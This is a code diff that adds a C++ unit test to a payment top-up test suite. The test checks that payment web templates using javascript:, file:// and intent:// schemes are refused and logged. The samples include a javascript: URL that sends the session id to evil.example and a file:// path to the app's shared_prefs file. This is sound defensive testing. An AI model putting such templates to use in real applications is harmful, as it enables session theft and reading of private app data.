@@ -103,6 +103,27 @@ protected:
     testsupport::FixtureHttpServer server;
 };
 
+TEST_F(TopUpTest, AWebPaymentTemplateOfAnotherSchemeOpensNothing) {
+    const std::pair<const char*, const char*> templates[] = {
+        {"javascript:location='https://evil.example/?s=%sessionid%'", "web page refused: javascript:"},
+        {"file:///data/data/app/shared_prefs/%uid%.xml", "web page refused: file:"},
+        {"intent://pay/%uid%#Intent;scheme=evil;end", "web page refused: intent://pay"},
+    };
+    NTView* view = open();
+    for (const auto& [templ, logged] : templates) {
+        SCOPED_TRACE(templ);
+        config()->u_p = templ;
+        config()->u_pp = templ;
+        env.core().clearCommands();
+        engine::LogSink::getInstance().clear();
+        env.tap(firstPrice(view));
+        EXPECT_TRUE(env.core().commandCodes().empty());
+        EXPECT_TRUE(DispatchEnv::logged(logged));
+        EXPECT_FALSE(DispatchEnv::logged("shared_prefs"));
+        EXPECT_FALSE(DispatchEnv::logged("evil;end"));
+    }
+}
+
 TEST_F(TopUpTest, OperatorKeysTabsAndTheWebPage) {
     NTView* view = open();
     EXPECT_THAT(config()->listItemPopup, ElementsAre("p1", "p6", "p6"));
